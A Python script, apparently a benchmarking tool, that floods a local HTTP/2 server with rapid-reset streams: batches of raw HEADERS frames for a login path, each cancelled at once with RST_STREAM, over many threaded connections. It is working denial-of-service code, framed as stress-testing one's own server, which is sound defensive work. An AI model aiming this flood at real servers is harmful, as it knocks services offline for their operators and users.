"""HTTP/2 rapid resets against a server on 127.0.0.1: on each connection, batches of 100 streams whose
head is sent and whose stream is reset at once (RST_STREAM CANCEL), in raw frames; a new connection
each time the server ends one. Prints the streams sent and the connections opened.
    python3 bench/h2_reset_flood.py PORT CONNECTIONS SECONDS [PATH] [LENGTH] [METHOD]
PATH is /api/v1/auth/login by default; a POST head announces a JSON body, of LENGTH bytes (100 by
default; "none" announces no length), that never comes."""
import socket
import struct
import sys
import threading
import time

PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"


def frame(kind, flags, stream, payload=b""):
    return struct.pack(">I", len(payload))[1:] + bytes([kind, flags]) + struct.pack(">I", stream) + payload


def literal(name, value):
    """A header field without indexing, its name and value as literals (HPACK)."""
    return b"\x00" + bytes([len(name)]) + name + bytes([len(value)]) + value


def head(path, length, method):
    # :method (indexed GET or POST), :scheme http, :path, :authority "x".
    block = bytes([0x83 if method == "POST" else 0x82, 0x86, 0x44, len(path)]) + path + bytes([0x41, 1]) + b"x"
    if method == "POST":
        block += literal(b"content-type", b"application/json")
        if length != "none":
            block += literal(b"content-length", length.encode())
    return block


def flood(port, seconds, block, counts):
    end = time.monotonic() + seconds
    while time.monotonic() < end:
        try:
            with socket.create_connection(("127.0.0.1", port), timeout=5) as s:
                counts["connections"] += 1
                s.sendall(PREFACE + frame(4, 0, 0))
                stream = 1
                while time.monotonic() < end:
                    batch = b""
                    for _ in range(100):
                        # HEADERS with END_HEADERS, the body still to come; then RST_STREAM CANCEL.
                        batch += frame(1, 0x4, stream, block) + frame(3, 0, stream, struct.pack(">I", 8))
                        stream += 2
                    s.sendall(batch)
                    counts["streams"] += 100
                    s.setblocking(False)
                    try:
                        while s.recv(65536):
                            pass
                        break  # the server closed the connection
                    except BlockingIOError:
                        pass
                    s.setblocking(True)
        except OSError:
            pass


def main():
    port, connections, seconds = int(sys.argv[1]), int(sys.argv[2]), float(sys.argv[3])
    path = (sys.argv[4] if len(sys.argv) > 4 else "/api/v1/auth/login").encode()
    length = sys.argv[5] if len(sys.argv) > 5 else "100"
    method = sys.argv[6] if len(sys.argv) > 6 else "POST"
    block = head(path, length, method)
    counts = [{"streams": 0, "connections": 0} for _ in range(connections)]
    threads = [threading.Thread(target=flood, args=(port, seconds, block, c)) for c in counts]
    for t in threads:
        t.start()
    for t in threads:
        t.join()
    print(sum(c["streams"] for c in counts), sum(c["connections"] for c in counts))


if __name__ == "__main__":
    main()
